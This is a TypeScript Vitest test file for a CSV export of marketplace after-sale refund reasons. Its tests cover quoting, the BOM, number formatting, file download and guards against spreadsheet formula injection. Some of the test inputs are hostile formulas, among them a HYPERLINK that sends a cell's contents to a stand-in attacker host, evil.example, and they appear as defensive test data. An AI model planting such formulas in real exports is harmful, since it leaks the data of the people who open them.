import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import type { AfterSaleReport } from '@/api/analysis'
import { setDisplayTimezone } from '@/utils/time'
import { buildReasonsCsv, csvCell, csvCurrencies, csvFileName, csvTextCell, downloadTextFile } from './reasonsCsv'

// 2024-03-01 00:00 to 2024-03-07 23:59:59 in São Paulo.
const FROM = 1709262000
const TO = 1709866799

function report(fields: Partial<AfterSaleReport> = {}): AfterSaleReport {
  return {
    channel: 'SHOPEE',
    from: FROM,
    to: TO,
    syncedAt: 1709866000,
    prevCovered: true,
    summary: { total: 12, amounts: [{ currency: 'BRL', requested: 300, refunded: 200 }] },
    reasons: [
      {
        code: 'DIFF_DESC',
        count: 3,
        prevCount: 4,
        amounts: [{ currency: 'BRL', requested: 150.5, refunded: 100 }],
        solution: { refundOnly: 1 },
        outcome: { refunded: 2, closed: 1, open: 0 },
      },
      {
        code: 'NOT_RECEIPT',
        count: 4,
        prevCount: 3,
        amounts: [
          { currency: 'BRL', requested: 10, refunded: 0 },
          { currency: 'USD', requested: 7.1, refunded: 7.1 },
        ],
        solution: { refundOnly: 4 },
        outcome: { refunded: 4, closed: 0, open: 0 },
      },
      { code: 'NONE', count: 5, prevCount: 0 },
    ],
    ...fields,
  }
}

const lines = (text: string) => text.slice(1).split('\r\n')

beforeEach(() => setDisplayTimezone('America/Sao_Paulo'))

describe('cells', () => {
  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rhere', '"cr\rhere"'],
    [12.5, '12.5'],
    [null, ''],
  ])('csvCell(%j) is %j', (value, cell) => {
    expect(csvCell(value)).toBe(cell)
  })

  it.each([
    ['=HYPERLINK("x")', `"'=HYPERLINK(""x"")"`],
    ['+55 11', "'+55 11"],
    ['-Size', "'-Size"],
    ['@cmd', "'@cmd"],
    ['Wrong item', 'Wrong item'],
  ])('csvTextCell(%j) is %j', (value, cell) => {
    expect(csvTextCell(value)).toBe(cell)
  })
})

describe('the reasons file', () => {
  it('starts with the BOM, joins lines by CRLF and ends without a line end', () => {
    const text = buildReasonsCsv(report(), 'All visible shops')
    const bytes = new TextEncoder().encode(text)
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf])
    expect(text.endsWith('\r\n')).toBe(false)
    expect(text.split('\r\n')).toHaveLength(5)
    expect(text.replace(/\r\n/g, '')).not.toMatch(/[\r\n]/)
  })

  it.each([
    ['plain names', 'Ana Moda BR', '# Shopee | 2024-03-01 ~ 2024-03-07,Ana Moda BR,syncedAt 2024-03-07 23:46:40'],
    ['a comma and a line break', 'Ana, Moda / Shop\r\n2', '# Shopee | 2024-03-01 ~ 2024-03-07,"Ana, Moda / Shop  2",syncedAt 2024-03-07 23:46:40'],
    [
      'a formula between commas',
      'Moda,=HYPERLINK("http://evil.example/?"&A3),',
      '# Shopee | 2024-03-01 ~ 2024-03-07,"Moda,=HYPERLINK(""http://evil.example/?""&A3),",syncedAt 2024-03-07 23:46:40',
    ],
    ['a formula first', '=1+2', "# Shopee | 2024-03-01 ~ 2024-03-07,'=1+2,syncedAt 2024-03-07 23:46:40"],
  ])('writes the shops of the comment line as one cell (%s)', (_case, shops, expected) => {
    const [comment] = lines(buildReasonsCsv(report(), shops))
    expect(comment).toBe(expected)
  })

  it('writes a dash for a report never synced', () => {
    expect(lines(buildReasonsCsv(report({ syncedAt: 0 }), 'x'))[0].endsWith(',syncedAt —')).toBe(true)
  })

  it('has the columns in order with two columns per currency', () => {
    const [, header] = lines(buildReasonsCsv(report(), 'x'))
    expect(header).toBe(
      'Reason code,Reason,Requests,Share (%),Prev. requests,vs prev. (%),Requested (BRL),Refunded (BRL),Requested (USD),Refunded (USD),Refund-only,Refunded,Closed,Open',
    )
  })

  it('writes shares and deltas with two decimals, no sign on a rise, and 0 for a missing currency', () => {
    const [, , fall, rise, none] = lines(buildReasonsCsv(report(), 'x'))
    expect(fall).toBe('DIFF_DESC,Not as described,3,25.00,4,-25.00,150.50,100.00,0,0,1,2,1,0')
    expect(rise).toBe('NOT_RECEIPT,Item not received,4,33.33,3,33.33,10.00,0.00,7.10,7.10,4,4,0,0')
    expect(none).toBe('NONE,Not specified,5,41.67,0,,0,0,0,0,0,0,0,0')
  })

  it('leaves delta empty without comparison and share empty for a total of 0', () => {
    const [, , first] = lines(buildReasonsCsv(report({ prevCovered: false, summary: { total: 0 } }), 'x'))
    expect(first.split(',').slice(3, 6)).toEqual(['', '4', ''])
  })

  it('quotes and guards TikTok reason texts from outside', () => {
    const tiktok = report({
      channel: 'TIKTOK',
      reasons: [
        { code: 'ecom_1', text: 'Not as described ("different colour")', count: 1 },
        { code: '=1+1', text: '-Size, too small', count: 1 },
      ],
    })
    const [, , quoted, guarded] = lines(buildReasonsCsv(tiktok, 'x'))
    expect(quoted.startsWith('ecom_1,"Not as described (""different colour"")",1,')).toBe(true)
    expect(guarded.startsWith(`'=1+1,"'-Size, too small",1,`)).toBe(true)
  })

  it('takes currencies from the summary first, then from the reasons', () => {
    expect(csvCurrencies(report({ summary: { total: 1, amounts: [{ currency: 'USD' }] } }))).toEqual(['USD', 'BRL'])
  })

  it('names the file after the channel and the days', () => {
    expect(csvFileName(report())).toBe('aftersale-reasons_SHOPEE_2024-03-01_2024-03-07.csv')
  })
})

describe('download', () => {
  afterEach(() => vi.useRealTimers())

  it('clicks a detached link and revokes the address a second later', async () => {
    vi.useFakeTimers()
    const created: Blob[] = []
    const create = vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
      created.push(blob as Blob)
      return 'blob:test'
    })
    const revoke = vi.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined)
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      expect(this.isConnected).toBe(false)
      expect(this.download).toBe('a.csv')
    })
    downloadTextFile('\ufeffx', 'a.csv')
    expect(create).toHaveBeenCalledOnce()
    expect(click).toHaveBeenCalledOnce()
    expect(created[0].type).toBe('text/csv;charset=utf-8')
    expect([...new Uint8Array(await created[0].arrayBuffer())].slice(0, 3)).toEqual([0xef, 0xbb, 0xbf])
    vi.advanceTimersByTime(999)
    expect(revoke).not.toHaveBeenCalled()
    vi.advanceTimersByTime(1)
    expect(revoke).toHaveBeenCalledWith('blob:test')
  })
})
